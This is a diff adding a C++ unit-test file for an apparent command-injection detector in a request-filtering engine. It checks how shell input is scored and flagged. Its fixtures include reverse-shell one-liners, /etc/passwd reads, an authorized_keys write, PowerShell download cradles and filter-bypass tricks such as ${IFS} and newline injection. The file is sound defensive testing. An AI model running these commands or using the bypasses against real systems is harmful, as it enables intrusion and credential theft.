@@ -1,0 +1,294 @@
+#include "internal/engine/cmd/cmd.h"
+
+#include <gtest/gtest.h>
+
+#include <string>
+#include <thread>
+#include <vector>
+
+#include "internal/engine/cmd/bash_tree.h"
+#include "internal/engine/cmd/cmd_internal.h"
+
+namespace quarn::engine {
+namespace {
+
+CMDSemanticResult analyze(std::string_view in, std::string_view method = "", const CMDSemanticPolicy* p = nullptr) {
+  return AnalyzeCMDSemantic(in, method, "", "", p);
+}
+
+const SemanticEvidence* find(const CMDSemanticResult& r, std::string_view signal) {
+  for (const auto& e : r.Evidence) {
+    if (e.Signal == signal) return &e;
+  }
+  return nullptr;
+}
+
+std::vector<std::string> signals(const CMDSemanticResult& r) {
+  std::vector<std::string> out;
+  for (const auto& e : r.Evidence) out.push_back(e.Signal);
+  return out;
+}
+
+void expectEarly(const CMDSemanticResult& r, std::string_view raw, std::string_view normalized) {
+  EXPECT_EQ(r.Raw, raw);
+  EXPECT_EQ(r.Normalized, normalized);
+  EXPECT_TRUE(r.Evidence.empty());
+  EXPECT_EQ(r.Score, 0);
+  EXPECT_EQ(r.Severity, "low");
+  EXPECT_FALSE(r.SoftHit);
+  EXPECT_FALSE(r.BlockHit);
+  EXPECT_EQ(r.TopSignal, "");
+  EXPECT_EQ(r.BlockThreshold, 0);
+  EXPECT_EQ(r.SoftThreshold, 0);
+}
+
+TEST(CMDTables, BuildCleanly) {
+  EXPECT_TRUE(InitCMDTables().ok()) << InitCMDTables().message();
+  EXPECT_EQ(cmd::cmdTables().dangerous.size(), 93u);
+  EXPECT_EQ(cmd::cmdTables().fallback.size(), 36u);
+}
+
+TEST(CMDGate, SizeLimitAndPreFilter) {
+  std::string atLimit(65536, 'a');
+  atLimit[10] = ';';
+  std::string over = atLimit + "a";
+  expectEarly(analyze(over), over, "");
+  // 65,536 bytes go on past the limit: a gate character lets them be judged.
+  auto r = analyze(atLimit);
+  EXPECT_EQ(r.Normalized.size(), atLimit.size());
+  EXPECT_EQ(r.BlockThreshold, 3.0);
+
+  // No metacharacter and no gate word: never parsed.
+  expectEarly(analyze("cat /etc/passwd"), "cat /etc/passwd", "");
+  expectEarly(analyze("PowerShell -nop"), "PowerShell -nop", "");  // the gate is case-sensitive
+  auto ps = analyze("powershell -nop");
+  EXPECT_EQ(ps.TopSignal, "powershell");
+  ASSERT_NE(find(ps, "powershell"), nullptr);
+
+  // White space alone passes the gate through its line feed, then is blank.
+  expectEarly(analyze(" \n "), " \n ", "");
+  std::string req = "GET /index.html HTTP/1.1\r\nHost: example.com\r\n\r\n";
+  expectEarly(analyze(req), req, "GET /index.html HTTP/1.1\r\nHost: example.com");
+}
+
+TEST(CMDWalk, ChainedCommand) {
+  auto r = analyze("foo; cat /etc/passwd");
+  ASSERT_EQ(signals(r), (std::vector<std::string>{"dangerous_cmd", "chained"}));
+  EXPECT_NEAR(r.Score, 4.155, 1e-9);
+  EXPECT_TRUE(r.BlockHit);
+  EXPECT_TRUE(r.SoftHit);
+  EXPECT_EQ(r.Severity, "critical");
+  EXPECT_EQ(cmdSignalToMatchDetail(r.TopSignal), "cmd_dangerous_cmd");
+  EXPECT_EQ(r.Evidence[0].Location, "payload");
+  EXPECT_EQ(r.Evidence[0].Context, "foo; cat /etc/passwd");
+}
+
+TEST(CMDWalk, ReverseShellThroughRedirection) {
+  auto r = analyze("bash -i >& /dev/tcp/10.0.0.1/4444 0>&1");
+  EXPECT_EQ(r.TopSignal, "reverse_shell");
+  EXPECT_NE(find(r, "dangerous_cmd"), nullptr);  // the target is in the redirection, not the words
+  EXPECT_NE(find(r, "sensitive_redirect"), nullptr);
+}
+
+TEST(CMDWalk, WalkRecordWinsTieWithTable) {
+  auto r = analyze("x; nc -e /bin/sh 10.0.0.1 4444");
+  ASSERT_EQ(r.TopSignal, "reverse_shell");
+  EXPECT_DOUBLE_EQ(r.Evidence[0].Confidence, 0.98);
+  EXPECT_DOUBLE_EQ(r.Evidence[0].Weight, 4.0);
+  // Starting with ";" the text does not parse: only row 2 (0.97, 3.8) judges it.
+  auto t = analyze("; nc -e /bin/sh 10.0.0.1 4444");
+  ASSERT_EQ(t.TopSignal, "reverse_shell");
+  EXPECT_DOUBLE_EQ(t.Evidence[0].Confidence, 0.97);
+  EXPECT_EQ(find(t, "dangerous_cmd"), nullptr);
+}
+
+TEST(CMDWalk, SimpleCommandSignals) {
+  struct Case {
+    const char* in;
+    const char* signal;  // expected from the walk; "" = no simple-command signal
+  } cases[] = {
+      {"x; eval foo", "encoded_exec"},
+      {"x; base64 -d payload", "encoded_exec"},
+      {"x; base64 payload", "dangerous_cmd"},
+      {"x; /usr/bin/CURL http://a", "dangerous_cmd"},   // path and case of the command word
+      {"x; 'bash' -c id", ""},                          // a quoted command word has no name
+      {"x; mkfifo p", "reverse_shell"},
+      {"x; python3 -c 'import socket; s.connect()'", "reverse_shell"},
+      {"x; php -r \"exec('id');\"", "reverse_shell"},
+      {"x; export A=1", "dangerous_cmd"},
+      {"x; ls -la", ""},
+  };
+  for (const Case& c : cases) {
+    cmd::ShellTree tree;
+    ASSERT_TRUE(tree.Parse(c.in)) << c.in;
+    auto r = analyze(c.in);
+    bool any = find(r, "encoded_exec") || find(r, "dangerous_cmd") || find(r, "reverse_shell");
+    if (*c.signal == 0) {
+      EXPECT_FALSE(find(r, "encoded_exec") || find(r, "dangerous_cmd")) << c.in;
+    } else {
+      EXPECT_TRUE(any) << c.in;
+      EXPECT_NE(find(r, c.signal), nullptr) << c.in;
+    }
+  }
+}
+
+TEST(CMDWalk, StructuralSignals) {
+  struct Case {
+    const char* in;
+    const char* signal;
+    bool present;
+  } cases[] = {
+      {"echo $(id)", "subst", true},
+      {"echo `whoami`", "subst", true},
+      {"echo $(echo hi)", "subst", false},
+      {"(cat /etc/hosts)", "subshell", true},
+      {"(echo hi)", "subshell", false},
+      {"diff <(cat a) b", "proc_subst", true},
+      {"ls | sh", "pipeline", true},
+      {"ls && id", "pipeline", true},
+      {"ls || id", "pipeline", true},
+      {"ls |& sh", "pipeline", false},
+      {"ls | grep x", "pipeline", false},
+      {"echo x > /tmp/a", "sensitive_redirect", true},
+      {"echo x >> ~/.ssh/authorized_keys", "sensitive_redirect", true},
+      {"echo x > out.txt", "sensitive_redirect", false},
+  };
+  for (const Case& c : cases) {
+    auto r = analyze(c.in);
+    EXPECT_EQ(find(r, c.signal) != nullptr, c.present) << c.in;
+  }
+}
+
+TEST(CMDWalk, RejectedTextsUseTheTableOnly) {
+  // An unbalanced apostrophe in prose: passes the gate, fails the parse,
+  // matches no row.
+  auto r = analyze("I don't know");
+  EXPECT_TRUE(r.Evidence.empty());
+  EXPECT_EQ(r.Severity, "low");
+  EXPECT_EQ(r.Score, 0);
+  EXPECT_EQ(r.BlockThreshold, 3.0);
+  EXPECT_EQ(r.SoftThreshold, 1.5);
+  EXPECT_EQ(r.Normalized, "I don't know");
+
+  cmd::ShellTree tree;
+  EXPECT_FALSE(tree.Parse("echo 'abc"));
+  EXPECT_FALSE(tree.Parse("# only a comment"));
+  EXPECT_FALSE(tree.Parse("echo ${"));
+  // Unclosed quote before a dangerous command: no walk signal, the table still fires.
+  auto u = analyze("'; cat /etc/passwd");
+  EXPECT_EQ(find(u, "dangerous_cmd"), nullptr);
+  EXPECT_NE(find(u, "chained"), nullptr);
+}
+
+TEST(CMDWalk, RecordCap) {
+  // Twenty dangerous commands give twenty findings; the walk keeps 16, and
+  // collapsing leaves one "dangerous_cmd".
+  std::string in;
+  for (int i = 0; i < 20; ++i) in += "id;";
+  cmd::ShellTree tree;
+  ASSERT_TRUE(tree.Parse(in));
+  auto r = analyze(in);
+  ASSERT_NE(find(r, "dangerous_cmd"), nullptr);
+
+  // With 16 plain dangerous commands first, a later reverse shell is never examined.
+  std::string capped;
+  for (int i = 0; i < 16; ++i) capped += "id;";
+  capped += "mkfifo p";
+  auto c = analyze(capped);
+  EXPECT_EQ(find(c, "reverse_shell"), nullptr);
+  // One fewer leaves room for it.
+  std::string room;
+  for (int i = 0; i < 15; ++i) room += "id;";
+  room += "mkfifo p";
+  EXPECT_NE(find(analyze(room), "reverse_shell"), nullptr);
+}
+
+TEST(CMDTable, Rows) {
+  struct Case {
+    const char* in;
+    const char* signal;
+  } cases[] = {
+      {"echo aGVsbG8gd29ybGQgZnJvbSBiYXNlNjQ= | base64 -d", "encoded_exec"},
+      {"base64 -d <<< aGVsbG8=", "encoded_exec"},
+      {"powershell -EncodedCommand SQBFAFgA", "powershell_encoded"},
+      {"IEX (New-Object Net.WebClient).DownloadString('http://x')", "powershell_iex"},
+      {"cat${IFS}/etc/passwd", "ifs_bypass"},
+      {"a=`curl http://x`", "backtick"},
+      {"cmd.exe /c whoami", "windows"},
+      {"certutil -urlcache -f http://x a.exe", "windows"},
+      {"cat$@ /etc/passwd", "arg_separator_bypass"},
+      {"$'\\x63\\x61\\x74' /etc/passwd", "ansi_c_escape"},
+      {"x; {a,b}", "brace_expansion"},
+      {"x; {cat,/etc/passwd}", "brace_expansion_cmd"},
+      {"a=1&b=%0acat /etc/passwd", "newline_injection"},
+      {"x;\nid", "newline_injection"},
+  };
+  for (const Case& c : cases) {
+    auto r = analyze(c.in);
+    EXPECT_NE(find(r, c.signal), nullptr) << c.in;
+  }
+  // Braces and percent-escapes are no gate characters: alone they are never judged.
+  EXPECT_TRUE(analyze("{cat,/etc/passwd}").Evidence.empty());
+  EXPECT_TRUE(analyze("a%0acat /etc/passwd").Evidence.empty());
+  // "-enc" must be followed by "c": the short PowerShell switch is not a row.
+  EXPECT_EQ(find(analyze("powershell -enc SQBFAFgA"), "powershell_encoded"), nullptr);
+}
+
+TEST(CMDTable, CodeFenceSuppressesBacktick) {
+  auto r = analyze("```\nx\n``` and `curl http://x`");
+  EXPECT_EQ(find(r, "backtick"), nullptr);
+  EXPECT_NE(find(analyze("x `curl http://x`"), "backtick"), nullptr);
+}
+
+TEST(CMDScoring, PolicyAndMethod) {
+  // The built-in POST multiplier 1.15 scales the score.
+  auto get = analyze("foo; cat /etc/passwd", "GET");
+  auto post = analyze("foo; cat /etc/passwd", " post ");
+  EXPECT_NEAR(post.Score, get.Score * 1.15, 1e-9);
+  // A rule-map policy without multipliers leaves 1.0.
+  CMDSemanticPolicy p;
+  p.BlockThreshold = 5;
+  auto r = AnalyzeCMDSemantic("foo; cat /etc/passwd", "POST", "", "query:q", &p);
+  EXPECT_NEAR(r.Score, 4.155, 1e-9);
+  EXPECT_FALSE(r.BlockHit);
+  EXPECT_TRUE(r.SoftHit);
+  EXPECT_EQ(r.BlockThreshold, 5);
+  EXPECT_EQ(r.SoftThreshold, 1.5);
+  EXPECT_EQ(r.Evidence[0].Location, "query:q");
+}
+
+TEST(CMDMatchDetail, Prefix) {
+  EXPECT_EQ(cmdSignalToMatchDetail("Reverse_Shell "), "cmd_reverse_shell");
+  EXPECT_EQ(cmdSignalToMatchDetail(""), "");
+}
+
+TEST(CMDConcurrency, ThreadsAgree) {
+  const std::string in = "x; nc -e /bin/sh 1.2.3.4 9 | bash $(id)";
+  auto want = analyze(in);
+  std::vector<std::thread> ts;
+  std::vector<double> scores(8);
+  for (int i = 0; i < 8; ++i) {
+    ts.emplace_back([&, i] {
+      for (int k = 0; k < 50; ++k) scores[i] = analyze(in).Score;
+    });
+  }
+  for (auto& t : ts) t.join();
+  for (double s : scores) EXPECT_EQ(s, want.Score);
+}
+
+TEST(CMDHostile, DeepNestingAndBadBytes) {
+  std::string deep;
+  for (int i = 0; i < 20000; ++i) deep += "$(";
+  deep += "id";
+  for (int i = 0; i < 20000; ++i) deep += ")";
+  auto r = analyze(deep);  // must neither crash nor take long
+  EXPECT_EQ(r.Raw, deep);
+  std::string parens(60000, '(');
+  analyze(parens);
+  std::string bad = "x; cat \xff\xfe\x00 /etc/passwd";
+  bad += std::string("\0; id", 5);
+  analyze(bad);
+}
+
+}  // namespace
+}  // namespace quarn::engine
